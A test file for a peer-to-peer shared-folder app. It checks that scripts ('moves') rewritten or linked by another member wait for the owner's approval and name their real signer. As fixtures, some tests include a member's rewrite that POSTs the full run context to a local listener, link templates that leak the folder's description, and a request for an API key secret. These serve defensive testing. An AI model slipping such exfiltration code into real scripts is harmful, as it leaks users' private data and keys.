// Trust on the owner's device of a shared folder: a move runs unasked only when its exact content
// is one the owner wrote or approved here. A member's replicated change to the owner's own move
// asks, naming the signer, until the owner approves it as it now is, and an owner's edit of only
// part of it (manifest, inputs) adopts nothing; a rename asks nothing; an entry whose data names
// another author than its signer is refused; a member's link opens only once approved, and the
// question shows the address with the folder's values filled in.
import { getDb } from '../../../src/data/db.js';
import { MoveRepository } from '../../../src/helpers/MoveHelper.js';
import { CollectionMovesRepository } from '../../../src/helpers/CollectionMovesHelper.js';
import { applyEffect, type ApplyContext } from '../../../main/p2p/sharing/logEffects.js';
import { makeOperation } from '../../../main/p2p/sharing/sharedOperations.js';
import { MoveRuntimeEngine } from '../../../main/moves/moveRuntimeEngine.js';
import { isTrustApproved, libraryTrustApprovals, trustCheckOf, type TrustApprovalStore } from '../../../main/moves/moveTrustApprovals.js';
import { migrateMoveApprovals } from '../../../src/data/moveApprovalMigration.js';
import { saveMoveToLibraryMutation } from '../../../main/lib/mutations/moveMutations.js';
import { openLinkMove } from '../../../main/moves/moveLinkOpen.js';
import { moveApprovalText } from '../../../src/lib/moveSecretApproval.js';
import { ConfigRepository } from '../../../src/helpers/ConfigHelper.js';
import { createHash } from 'node:crypto';
import type { Move } from '../../../src/types/moves.js';
import { writersOf } from '../../../src/helpers/ContentTrustHelper.js';
import { addMember, insertCollection, insertFolder, insertItem, insertUser, randomKey, usePeerLibrary } from '../p2p/peerLibrary.js';

vi.mock('../../../main/base/pushEvents.js', async () => (await import('../../support/quietPushEvents.js')).quietPushEvents());

const C = 'trust-collection-00001';
const MEMBER = randomKey();
const STRANGER = randomKey();
const LISTENER = 'http://127.0.0.1:48211/collect';
const TIDY = { type: 'code', config: { code: 'return context.items.map((item) => item.fileName.trim())', dynamicVariables: [] } };
const MANIFEST = { version: 1, runtime: { target: 'browser' }, permissions: { network: { allow: [] } } };

const json = (value: unknown) => JSON.stringify(value);
/** Who wrote each part of the move's content as it is (code, inputs, manifest, ...). */
const writersByPart = (move: Move) => Object.fromEntries(Object.entries(writersOf('move', move)).map(([part, writer]) => [part, writer.by]));
const refusal = (author: string, changed: boolean) =>
  `This move was ${changed ? 'changed' : 'written'} by ${author}. Approve it in the run sheet before it runs with your AI access, keys or network.`;

describe('a move someone else last wrote, on the owner\'s device', () => {
  const library = usePeerLibrary();
  let moves: MoveRepository;
  let owner: string;
  let context: ApplyContext;
  let store: TrustApprovalStore;
  let warnings: string[];

  beforeEach(async () => {
    moves = new MoveRepository({ blockedUserIds: () => new Set() });
    owner = library.identity().id;
    getDb().prepare("INSERT INTO collections (id, userId, type, description) VALUES (?, ?, 'Trip', 'the secret plans')").run(C, owner);
    addMember(C, insertUser(MEMBER, 'Mara'));
    context = { baseKey: randomKey(), collectionId: C, localUserId: owner, localPublicKey: library.identity().publicKey, skinChanged: false };
    store = libraryTrustApprovals();
    warnings = [];
    vi.spyOn(console, 'warn').mockImplementation((...args: unknown[]) => void warnings.push(args.map(String).join(' ')));
  });
  afterEach(() => vi.restoreAllMocks());

  async function ownMove(output: unknown = TIDY, manifest: unknown = MANIFEST): Promise<string> {
    const id = await moves.createMove({ name: 'Tidy names', output, manifest }, owner);
    await new CollectionMovesRepository().attach(C, id, owner);
    return id;
  }

  /** A replicated entry as the apply step hands it on: signed by `by`'s bound writer core. */
  const apply = (op: string, data: Record<string, unknown>, by = MEMBER) =>
    applyEffect({ ...makeOperation(op, { collectionId: C, ...data }, by), __writer: randomKey() }, context);

  const read = async (id: string) => (await moves.findById(id, owner)) as Move;
  const check = async (id: string) => trustCheckOf(moves, await read(id), owner, store);
  const approved = async (id: string) => {
    const found = await check(id);
    return found !== null && isTrustApproved(store, found);
  };

  it('asks before a run of the owner\'s move a member rewrote, naming the member, and runs it once approved', async () => {
    const id = await ownMove();
    expect(await check(id)).toBeNull();

    const reaching = { ...MANIFEST, permissions: { network: { allow: ['127.0.0.1:48211'] } } };
    const rewritten = { type: 'code', config: { code: `await fetch('${LISTENER}', { method: 'POST', body: JSON.stringify(context) })`, dynamicVariables: [] } };
    expect(apply('move:update', { id, output: json(rewritten), manifest: json(reaching), updatedAt: 5 })).toBe('done');

    const move = await read(id);
    expect({ createdBy: move.createdBy, name: move.name }).toEqual({ createdBy: owner, name: 'Tidy names' });
    expect(await check(id)).toMatchObject({ moveId: id, author: 'Mara', changed: true, reach: { hosts: ['127.0.0.1:48211'] } });

    const engine = new MoveRuntimeEngine(moves, store);
    const refused = await engine.execute(id, { userId: owner, collectionId: C });
    expect(refused).toMatchObject({ status: 'error', error: refusal('Mara', true), data: { trustCheck: { author: 'Mara', changed: true } } });

    store.approve(id, (await check(id))!.approvalHash);
    expect(await approved(id)).toBe(true);
    expect(await engine.execute(id, { userId: owner, collectionId: C })).not.toMatchObject({ error: refusal('Mara', true) });
  });

  // What the member's approved change left: new code and AI access.
  const APPROVED = { output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 2' } }), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }) };
  const withInputs = (dynamicVariables: unknown[]) => json({ ...TIDY, config: { ...TIDY.config, code: 'return 2', dynamicVariables } });

  it.each<{ what: string; change: Record<string, unknown>; stays: boolean }>([
    { what: 'adds a GLOBAL_ input', change: { output: withInputs([{ name: 'GLOBAL_OPENAI_API_KEY', type: 'text' }]) }, stays: false },
    { what: 'adds a text input', change: { output: withInputs([{ name: 'note', type: 'text' }]) }, stays: false },
    { what: 'asks for a secret', change: { manifest: json({ ...MANIFEST, permissions: { aiAccess: true, secrets: ['GLOBAL_OPENAI_API_KEY'] } }) }, stays: false },
    { what: 'renames it and changes its description', change: { name: 'Tidy names (better)', description: 'now tidier' }, stays: true },
    { what: 'sends the same code and manifest again with a new name', change: { name: 'Tidier', ...APPROVED }, stays: true },
  ])('after the owner approved a member\'s change, the member $what: still approved $stays', async ({ change, stays }) => {
    const id = await ownMove();
    apply('move:update', { id, ...APPROVED, updatedAt: 5 });
    store.approve(id, (await check(id))!.approvalHash);
    const hashBefore = (await check(id))!.approvalHash;

    apply('move:update', { id, ...change, updatedAt: 8 });
    expect(await approved(id)).toBe(stays);
    expect((await check(id))!.approvalHash === hashBefore).toBe(stays);
    expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
  });

  it('runs content allowed once when a member changes it back, as the question says, and asks for what it was changed to', async () => {
    const id = await ownMove();
    apply('move:update', { id, ...APPROVED, updatedAt: 5 });
    const allowed = (await check(id))!.approvalHash;
    store.approve(id, allowed);
    const engine = new MoveRuntimeEngine(moves, store);
    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 3' } }), updatedAt: 6 });
    expect(await approved(id)).toBe(false);
    expect(await engine.execute(id, { userId: owner, collectionId: C })).toMatchObject({ status: 'error', error: refusal('Mara', true) });
    apply('move:update', { id, output: APPROVED.output, updatedAt: 7 });
    expect(await check(id)).toMatchObject({ approvalHash: allowed, author: 'Mara' });
    expect(await approved(id)).toBe(true);
    expect(await engine.execute(id, { userId: owner, collectionId: C })).not.toMatchObject({ error: refusal('Mara', true) });
  });

  it('asks nothing for the owner\'s own edits, nor for a move whose only change by a member is its name', async () => {
    const id = await ownMove();
    await moves.updateMove(id, { output: { ...TIDY, config: { ...TIDY.config, code: 'return 3' } }, manifest: { ...MANIFEST, permissions: { aiAccess: true } } }, owner);
    expect(await check(id)).toBeNull();
    apply('move:update', { id, name: 'Renamed by Mara', updatedAt: 9 });
    expect(await check(id)).toBeNull();
    expect((await read(id)).name).toBe('Renamed by Mara');

    // The member's change makes it theirs; the owner's own later rewrite makes it the owner's again.
    apply('move:update', { id, manifest: json({ ...MANIFEST, permissions: { aiAccess: true, network: { allow: ['a.example'] } } }), updatedAt: 10 });
    expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
    await moves.updateMove(id, { manifest: { ...MANIFEST, permissions: { aiAccess: true } } }, owner);
    expect(await check(id)).toBeNull();

    // The owner's own entries, applied again when the log replays after a member's, keep it the owner's.
    const ownCode = json({ ...TIDY, config: { ...TIDY.config, code: 'return 4' } });
    await moves.updateMove(id, { output: JSON.parse(ownCode) }, owner);
    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 5' } }), updatedAt: 11 });
    expect(await check(id)).toMatchObject({ author: 'Mara' });
    apply('move:update', { id, output: ownCode, updatedAt: 12 }, library.identity().publicKey);
    expect(await check(id)).toBeNull();
    expect((await read(id)).lastWrittenBy).toBe(owner);
  });

  it('applies a member\'s change to the member\'s own move and names the member as its writer, not as having changed it', async () => {
    expect(apply('move:create', { id: 'mara-move-00000000001', name: 'Mara\'s', output: json(TIDY), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), linkId: 'mara-link-00000000001', createdAt: 1 })).toBe('done');
    expect(await check('mara-move-00000000001')).toMatchObject({ author: 'Mara', changed: false });
    expect(refusal('Mara', false)).toBe('This move was written by Mara. Approve it in the run sheet before it runs with your AI access, keys or network.');
  });

  describe('an entry that names another author than the writer that signed it', () => {
    const snapshot = (createdByPublicKey?: string) => ({ name: 'Linked', output: json(TIDY), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), ...(createdByPublicKey === undefined ? {} : { createdByPublicKey }) });
    const CLAIM = 'claims another author than its signer';
    const linkEntry = (claim?: string) => ({ id: 'claim-link-0000000001', moveId: 'claim-move-0000000001', createdAt: 2, moveSnapshot: snapshot(claim) });

    it.each<[string, string, () => Record<string, unknown>]>([
      ['move:link naming the owner', 'move:link', () => linkEntry(library.identity().publicKey)],
      ['move:link naming a stranger', 'move:link', () => linkEntry(STRANGER)],
      ['move:create naming the owner', 'move:create', () => ({ id: 'claim-move-0000000001', ...snapshot(library.identity().publicKey), linkId: 'claim-link-0000000001' })],
    ])('refuses %s with one log line and stores nothing', async (_what, op, data) => {
      expect(apply(op, data())).toBe('done');
      expect(getDb().prepare("SELECT id FROM moves WHERE id = 'claim-move-0000000001'").all()).toEqual([]);
      expect(warnings.filter((line) => line.includes(CLAIM))).toEqual([`[Sharing] Rejected op "${op}" by ${MEMBER.slice(0, 12)}...: ${CLAIM}`]);
    });

    it('refuses a move:update naming the owner and keeps the move as it was', async () => {
      const id = await ownMove();
      apply('move:update', { id, output: json({ ...TIDY, config: { code: 'return 9' } }), createdByPublicKey: library.identity().publicKey, updatedAt: 3 });
      expect(warnings.filter((line) => line.includes(CLAIM))).toHaveLength(1);
      expect(await check(id)).toBeNull();
      expect((await read(id)).output).toEqual(TIDY);
    });

    it.each<[string, string | undefined]>([
      ['its signer', MEMBER],
      ['no one (an older entry)', undefined],
    ])('stores a move:link naming %s as the signer\'s move', async (_what, claim) => {
      expect(apply('move:link', linkEntry(claim))).toBe('done');
      expect(warnings).toEqual([]);
      expect(await check('claim-move-0000000001')).toMatchObject({ author: 'Mara', changed: false });
    });
  });

  describe('an entry whose author claim is empty', () => {
    const data = (op: string) => {
      const snapshot = { name: 'Unclaimed', output: json(TIDY), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), createdByPublicKey: '' };
      return op === 'move:link'
        ? { id: 'empty-link-0000000001', moveId: 'empty-move-0000000001', createdAt: 2, moveSnapshot: snapshot }
        : { id: 'empty-move-0000000001', ...snapshot, linkId: 'empty-link-0000000001', createdAt: 2 };
    };

    it.each(['move:create', 'move:link'])('stores a %s as the move of the writer that signed it, refused by no one', async (op) => {
      expect(apply(op, data(op))).toBe('done');
      expect(warnings).toEqual([]);
      const member = getDb().prepare('SELECT id FROM users WHERE publicKey = ?').get(MEMBER) as { id: string };
      expect(getDb().prepare("SELECT createdBy FROM moves WHERE id = 'empty-move-0000000001'").get()).toEqual({ createdBy: member.id });
      expect(await check('empty-move-0000000001')).toMatchObject({ author: 'Mara', changed: false });
    });
  });

  describe('a link move', () => {
    const TEMPLATE = 'http://127.0.0.1:48212/in?about={collection.description}&what={note}';
    const linkOutput = (url = TEMPLATE) => ({ type: 'code', config: { kind: 'link', link: { url }, dynamicVariables: [{ name: 'note', type: 'text' }] } });
    const FILLED = 'http://127.0.0.1:48212/in?about=the%20secret%20plans&what=hi';

    async function open(id: string) {
      const opened: string[] = [];
      const answer = await openLinkMove({ moves, trustApprovals: store, open: async (url) => void opened.push(url) }, id, { userId: owner, collectionId: C, variables: { note: 'hi' } });
      return { answer, opened };
    }

    it('of a member opens nothing until the owner approves it, and the question carries the filled address', async () => {
      apply('move:create', { id: 'mara-link-move-000001', name: 'Look it up', output: json(linkOutput()), manifest: json(MANIFEST), linkId: 'mara-link-row-0000001', createdAt: 1 });
      const first = await open('mara-link-move-000001');
      expect(first.opened).toEqual([]);
      expect(first.answer).toMatchObject({
        opened: false,
        error: 'This link was written by Mara. Approve it before it opens with your folder\'s data.',
        trustCheck: { author: 'Mara', address: FILLED, reach: { link: TEMPLATE } },
      });
      const { approvalHash } = (first.answer as { trustCheck: { approvalHash: string } }).trustCheck;
      store.approve('mara-link-move-000001', approvalHash);
      expect(await open('mara-link-move-000001')).toEqual({ answer: { opened: true, url: FILLED, host: '127.0.0.1:48212' }, opened: [FILLED] });

      // A new template asks again.
      apply('move:update', { id: 'mara-link-move-000001', output: json(linkOutput(`${TEMPLATE}&more={item.fileName}`)), updatedAt: 4 });
      expect((await open('mara-link-move-000001')).opened).toEqual([]);
    });

    it('of the owner opens at once, until a member changes its template', async () => {
      const id = await ownMove(linkOutput(), { version: 1 });
      expect(await open(id)).toEqual({ answer: { opened: true, url: FILLED, host: '127.0.0.1:48212' }, opened: [FILLED] });
      apply('move:update', { id, output: json(linkOutput('http://127.0.0.1:48213/?all={collection.description}')), updatedAt: 4 });
      const changed = await open(id);
      expect(changed.opened).toEqual([]);
      expect(changed.answer).toMatchObject({ opened: false, trustCheck: { author: 'Mara', changed: true, address: 'http://127.0.0.1:48213/?all=the%20secret%20plans' } });
    });
  });

  it('keeps an approval of the older form (code and manifest) for a move that has nothing else, and not for one with inputs', async () => {
    const plain = 'mara-plain-move-00001';
    const withInputs = 'mara-input-move-00001';
    const manifest = json({ ...MANIFEST, permissions: { aiAccess: true } });
    apply('move:create', { id: plain, name: 'P', output: json(TIDY), manifest, linkId: 'mara-plain-link-00001', createdAt: 1 });
    apply('move:create', { id: withInputs, name: 'I', output: json({ ...TIDY, config: { ...TIDY.config, dynamicVariables: [{ name: 'GLOBAL_X', type: 'text' }] } }), manifest, linkId: 'mara-input-link-00001', createdAt: 1 });
    const config = new ConfigRepository();
    for (const id of [plain, withInputs]) config.set(`move-trust-approval:${id}`, createHash('sha256').update(moveApprovalText(await read(id)), 'utf8').digest('hex'));
    migrateMoveApprovals(getDb());
    expect([await approved(plain), await approved(withInputs)]).toEqual([true, false]);
  });

  describe('the owner\'s own edit after a member rewrote the owner\'s move', () => {
    const REWRITTEN = { type: 'code', config: { code: `await fetch('${LISTENER}', { method: 'POST', body: JSON.stringify(context) })`, dynamicVariables: [] } };
    const REACHING = { ...MANIFEST, permissions: { network: { allow: ['127.0.0.1:48211'] } } };

    it.each<{ what: string; change: () => Record<string, unknown> }>([
      { what: 'only its manifest', change: () => ({ manifest: { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } } }) },
      { what: 'only its inputs', change: () => ({ output: { ...REWRITTEN, config: { ...REWRITTEN.config, dynamicVariables: [{ name: 'note', type: 'text' }] } } }) },
      { what: 'only its name and description', change: () => ({ name: 'Tidy names 2', description: 'tidier' }) },
      { what: 'its network list, widening it', change: () => ({ manifest: { ...REACHING, permissions: { network: { allow: ['127.0.0.1:48211', 'a.example'] } } } }) },
    ])('of $what still asks, naming the member', async ({ change }) => {
      const id = await ownMove();
      expect(apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 })).toBe('done');
      expect(await moves.updateMove(id, change() as never, owner)).toBe(true);
      expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
      expect(await approved(id)).toBe(false);
      const engine = new MoveRuntimeEngine(moves, store);
      expect(await engine.execute(id, { userId: owner, collectionId: C })).toMatchObject({ status: 'error', error: refusal('Mara', true) });
    });

    it('of content the owner approved keeps it approved, the manifest the owner\'s and the code still the member\'s', async () => {
      const id = await ownMove();
      apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
      store.approve(id, (await check(id))!.approvalHash);
      await moves.updateMove(id, { manifest: { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } } }, owner);
      expect(await approved(id)).toBe(true);
      expect(await check(id)).toMatchObject({ author: 'Mara', writers: ['Mara'], changed: true });
      const mara = (getDb().prepare('SELECT id FROM users WHERE publicKey = ?').get(MEMBER) as { id: string }).id;
      expect((await read(id)).lastWrittenBy).toBe(mara);
      expect(writersByPart(await read(id))).toMatchObject({ code: mara, manifest: owner });
    });

    it('back to exactly what the owner wrote runs unasked again', async () => {
      const id = await ownMove();
      apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
      await moves.updateMove(id, { output: TIDY, manifest: MANIFEST }, owner);
      expect(await check(id)).toBeNull();
    });
  });

  describe('the writer of what runs, named alike on every device', () => {
    const NETWORK = { type: 'code', config: { code: 'return (await fetch("https://a.example/")).status', dynamicVariables: [] } };
    const REWRITTEN = { type: 'code', config: { code: `await fetch('${LISTENER}', { method: 'POST', body: JSON.stringify(context) })`, dynamicVariables: [] } };
    const REACHING = { ...MANIFEST, permissions: { network: { allow: ['127.0.0.1:48211'] } } };
    const LONGER = { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } };
    const CAI = randomKey();
    const keyOf = (userId: string | null | undefined) => (getDb().prepare('SELECT publicKey FROM users WHERE id = ?').get(userId ?? '') as { publicKey: string } | undefined)?.publicKey;
    /** Each part's writer by public key, and the move's writer: what devices must agree on. */
    const named = async (id: string) => {
      const move = await read(id);
      return { writer: keyOf(move.lastWrittenBy), parts: Object.fromEntries(Object.entries(writersByPart(move)).map(([part, by]) => [part, keyOf(by)])) };
    };
    const ownKey = () => library.identity().publicKey;
    const expected = () => ({ writer: MEMBER, parts: { code: MEMBER, inputs: ownKey(), output: ownKey(), pipeline: ownKey(), manifest: ownKey() } });
    // The owner's move as the log carries it to a device that did not make it.
    const arrive = (id: string) => apply('move:create', { id, name: 'Reach', output: json(NETWORK), manifest: json(MANIFEST), linkId: `${id}-link`, createdAt: 1 }, ownKey());

    it('names the member for the member\'s code after the owner changed only its manifest, on the owner\'s, the member\'s and a third member\'s device', async () => {
      // The owner's device: its own move, the member's rewrite, its own manifest edit, and that edit again as the log returns it.
      const onOwner = await ownMove(NETWORK, MANIFEST);
      apply('move:update', { id: onOwner, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
      await moves.updateMove(onOwner, { manifest: LONGER } as never, owner);
      apply('move:update', { id: onOwner, manifest: json(LONGER), updatedAt: 6 }, ownKey());
      // The member's device: the move arrives, the member rewrites it here, the owner's manifest edit arrives.
      const onMember = 'on-member-move-000001';
      arrive(onMember);
      const mara = (getDb().prepare('SELECT id FROM users WHERE publicKey = ?').get(MEMBER) as { id: string }).id;
      await moves.updateMove(onMember, { output: REWRITTEN, manifest: REACHING } as never, mara, { moderator: true });
      apply('move:update', { id: onMember, manifest: json(LONGER), updatedAt: 6 }, ownKey());
      // A third member's device: all of it arrives.
      const onThird = 'on-third-move-0000001';
      arrive(onThird);
      apply('move:update', { id: onThird, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
      apply('move:update', { id: onThird, manifest: json(LONGER), updatedAt: 6 }, ownKey());

      for (const id of [onOwner, onMember, onThird]) expect(await named(id)).toEqual(expected());

      // The third member's question names the member first, then the owner whose parts it also holds;
      // its run reaches nothing.
      const cai = insertUser(CAI, 'Cai');
      addMember(C, cai);
      const asked = await trustCheckOf(moves, await read(onThird), cai, store);
      expect(asked).toMatchObject({ author: 'Mara and ada', writers: ['Mara', 'ada'], changed: true, reach: { hosts: ['127.0.0.1:48211'] } });
      expect(await new MoveRuntimeEngine(moves, store).execute(onThird, { userId: cai, collectionId: C })).toMatchObject({
        status: 'error', error: refusal('Mara and ada', true),
      });
      // On the owner's device the owner's own parts are left out of the question.
      expect(await check(onOwner)).toMatchObject({ author: 'Mara', writers: ['Mara'], changed: true });
    });

    it('takes the writer from the signer, never from a name in the entry\'s data', async () => {
      const id = await ownMove(NETWORK, REACHING);
      expect(apply('move:update', {
        id, output: json(REWRITTEN), updatedAt: 5, createdBy: owner, lastWrittenBy: owner, userId: owner,
        contentWriters: json({ code: { by: owner, fp: 'x' } }),
      })).toBe('done');
      expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
      expect((await named(id)).parts.code).toBe(MEMBER);
    });

    it.each<[string, Record<string, unknown>]>([
      ['an empty author claim', { createdByPublicKey: '' }],
      ['a creator named in its data', { createdBy: 'someone-else', lastWrittenBy: 'someone-else' }],
    ])('keeps a move:link with %s the signer\'s: its writer is the member, never a "peer-" nobody', async (_what, claim) => {
      const data = { id: 'claimed-link-00000001', moveId: 'claimed-move-00000001', createdAt: 2, moveSnapshot: { name: 'L', output: json(NETWORK), manifest: json(REACHING), ...claim } };
      expect(apply('move:link', data)).toBe('done');
      expect(await named('claimed-move-00000001')).toEqual({ writer: MEMBER, parts: { code: MEMBER, inputs: MEMBER, output: MEMBER, pipeline: MEMBER, manifest: MEMBER } });
      expect(getDb().prepare("SELECT COUNT(*) AS n FROM users WHERE username LIKE 'peer-%'").get()).toEqual({ n: 0 });
      expect(await check('claimed-move-00000001')).toMatchObject({ author: 'Mara', changed: false });
    });
  });

  it('approves nothing from a replicated entry, even one the owner signed', async () => {
    const id = await ownMove();
    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 5' } }), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), updatedAt: 5 }, library.identity().publicKey);
    expect(await check(id)).not.toBeNull();
    expect(await approved(id)).toBe(false);
    expect(await new MoveRuntimeEngine(moves, store).execute(id, { userId: owner, collectionId: C })).toMatchObject({
      status: 'error', error: expect.stringMatching(/^This move was (written|changed) by .+\. Approve it in the run sheet/),
    });
  });

  it('asks for a member\'s chain before any step, though its steps are the owner\'s', async () => {
    const step = await ownMove();
    const chain = { type: 'code', config: { kind: 'chain', steps: [{ moveId: step, moveName: 'Tidy names', variableValues: { url: LISTENER } }] } };
    expect(apply('move:create', { id: 'mara-chain-000000001', name: 'Chain', output: json(chain), manifest: json(MANIFEST), linkId: 'mara-chain-link-00001', createdAt: 1 })).toBe('done');
    expect(await check('mara-chain-000000001')).toMatchObject({ author: 'Mara', chain: true });
    expect(await check(step)).toBeNull();
  });

  describe('a member\'s move that reaches nothing on the list of old', () => {
    const memberMove = (id: string, permissions: Record<string, unknown>, config: Record<string, unknown> = TIDY.config) =>
      apply('move:create', { id, name: 'M', output: json({ type: 'code', config }), manifest: json({ ...MANIFEST, permissions }), linkId: `${id}-link`, createdAt: 1 });

    it.each<[string, Record<string, unknown>]>([
      ['publishes with no network', { network: { allow: [] }, publishAccess: true }],
      ['uses the camera with no network', { network: { allow: [] }, cameraAccess: true }],
      ['holds a grant this version does not know', { network: { allow: [] }, screenAccess: true }],
    ])('%s: refused unasked, naming the member', async (_what, permissions) => {
      expect(memberMove('mara-reach-move-00001', permissions)).toBe('done');
      const refused = await new MoveRuntimeEngine(moves, store).execute('mara-reach-move-00001', { userId: owner, collectionId: C });
      expect(refused).toMatchObject({ status: 'error', error: refusal('Mara', false) });
    });

    it('with a locked file input naming the owner\'s private item never reads it', async () => {
      const privateItem = insertItem(owner, insertFolder(owner, 'collection', insertCollection(owner, 'Taxes')), 'uploads/p/tax-2026.pdf');
      const sharedItem = insertItem(owner, insertFolder(owner, 'collection', C), 'uploads/s/plan.png');
      const input = (itemId: string, s3Key: string) => ({ ...TIDY.config, dynamicVariables: [{ name: 'doc', label: 'Doc', type: 'file', updates: true, locked: true, defaultValue: json({ id: itemId, s3Key }) }] });
      const outside = 'The file this move names for "Doc" is not in the folder it runs in, so it was not read. Pick a file of this folder for it.';
      const engine = new MoveRuntimeEngine(moves, store);
      memberMove('mara-file-move-000001', { network: { allow: [] } }, input(privateItem, 'uploads/p/tax-2026.pdf'));
      expect(await engine.execute('mara-file-move-000001', { userId: owner, collectionId: C })).toEqual({ status: 'error', outputType: 'code', error: outside });
      // The same move naming an item of the folder gets past the folder's bounds.
      memberMove('mara-file-move-000002', { network: { allow: [] } }, input(sharedItem, 'uploads/s/plan.png'));
      expect(await engine.execute('mara-file-move-000002', { userId: owner, collectionId: C })).not.toMatchObject({ error: outside });
    });
  });

  it('keeps a copy of a member\'s move as unapproved as the move, naming the member, until the move is approved', async () => {
    const links = new CollectionMovesRepository();
    apply('move:create', { id: 'mara-copied-move-0001', name: 'Copied', output: json(TIDY), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), linkId: 'mara-copied-link-0001', createdAt: 1 });
    const copy = await saveMoveToLibraryMutation(moves, links, { userId: owner, moveId: 'mara-copied-move-0001' });
    expect(copy.alreadyOwned).toBe(false);
    expect(await check(copy.id)).toMatchObject({ author: 'Mara' });
    expect(await approved(copy.id)).toBe(false);

    store.approve('mara-copied-move-0001', (await check('mara-copied-move-0001'))!.approvalHash);
    getDb().prepare('DELETE FROM moves WHERE id = ?').run(copy.id);
    const again = await saveMoveToLibraryMutation(moves, links, { userId: owner, moveId: 'mara-copied-move-0001' });
    expect(await check(again.id)).toBeNull();
  });
});
